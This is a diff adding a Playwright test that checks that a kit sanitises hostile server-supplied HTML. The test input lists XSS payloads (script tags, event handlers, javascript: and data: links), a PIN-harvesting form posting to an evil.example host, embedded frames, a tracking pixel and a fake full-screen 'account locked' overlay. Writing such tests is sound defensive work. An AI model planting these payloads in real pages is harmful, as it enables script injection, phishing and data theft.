@@ -5,6 +5,7 @@ import { format } from 'date-fns';
 interface KitOptions {
   language: 'English' | 'Arabic';
   dictionary: boolean;
+  html?: string;
 }
 type KitWindow = Window & {
   __e2e?: { kit?: { open(options: KitOptions): Promise<void> } };
@@ -223,6 +224,46 @@ test.describe('the kit', () => {
     expect(await html.getByText('Terms').getAttribute('href')).toBe('https://example.com/terms');
     await html.getByText('Win').click();
     expect(await page.evaluate(() => (window as KitWindow).__hacked)).toBeUndefined();
+  });
+
+  test('hostile server HTML runs nothing, covers nothing and loads nothing from an unlisted scheme', async ({ page }) => {
+    const hostile = [
+      '<h3>Offer</h3>',
+      '<script>window.__hacked = 1</script>',
+      '<img src="https://127.0.0.1:1/missing.png" onerror="window.__hacked = 2" alt="">',
+      '<p onclick="window.__hacked = 3">Tap here</p>',
+      '<a href="javascript:window.__hacked=4">Win</a> <a href="data:text/html,<script>parent.__hacked=5</script>">Prize</a>',
+      '<a href="https://example.com/ok" target="_blank">Fine</a>',
+      '<svg width="10" height="10" onload="window.__hacked = 6"><circle r="5"/></svg>',
+      '<form action="https://evil.example/steal"><input name="pin" placeholder="PIN"><button>Send</button></form>',
+      '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object>',
+      '<div data-testid="cover" style="position:fixed;inset:0;z-index:2147483647;background:red">Your account is locked</div>',
+      '<img src="http://tracker.example/pixel.gif" alt="">',
+      '<img src="data:image/png;base64,iVBORw0KGgo=" alt="">',
+      '<style>body { display: none }</style>',
+    ].join('');
+    const requested: string[] = [];
+    page.on('request', (request) => requested.push(request.url()));
+    await openKit(page, { html: hostile });
+    const html = page.getByTestId('kit-html');
+    await expect(html.getByText('Offer')).toBeVisible();
+    await html.getByText('Tap here').click();
+    await html.getByText('Win').click();
+    await html.getByText('Prize').click();
+    expect(await page.evaluate(() => (window as KitWindow).__hacked)).toBeUndefined();
+    expect(await html.locator('script, svg, form, input, button, iframe, object, style, [style], [onclick], [onerror], [target]').count()).toBe(0);
+    expect(await html.getByText('Win').getAttribute('href')).toBeNull();
+    expect(await html.getByText('Prize').getAttribute('href')).toBeNull();
+    expect(await html.getByText('Fine').getAttribute('rel')).toBe('noopener noreferrer');
+    // Nothing covers the app: the corners of the screen still belong to the app's own page.
+    const covered = await page.evaluate(() =>
+      [[2, 2], [innerWidth - 2, innerHeight - 2]].map(([x, y]) => document.elementFromPoint(x ?? 0, y ?? 0)?.closest('[data-testid="kit-html"]') !== null),
+    );
+    expect(covered).toEqual([false, false]);
+    await expect(page.getByText('Your account is locked')).toBeVisible();
+    expect(requested.filter((url) => !url.startsWith('http://127.0.0.1') && !url.startsWith('https://127.0.0.1'))).toEqual([]);
+    expect(await html.locator('img').evaluateAll((imgs) => imgs.map((img) => img.getAttribute('src')))).toEqual(['https://127.0.0.1:1/missing.png']);
+    expect(page.context().pages()).toHaveLength(1);
   });
 
   test('placeholders: a circle is round, a rectangle has corners of 6', async ({ page }) => {
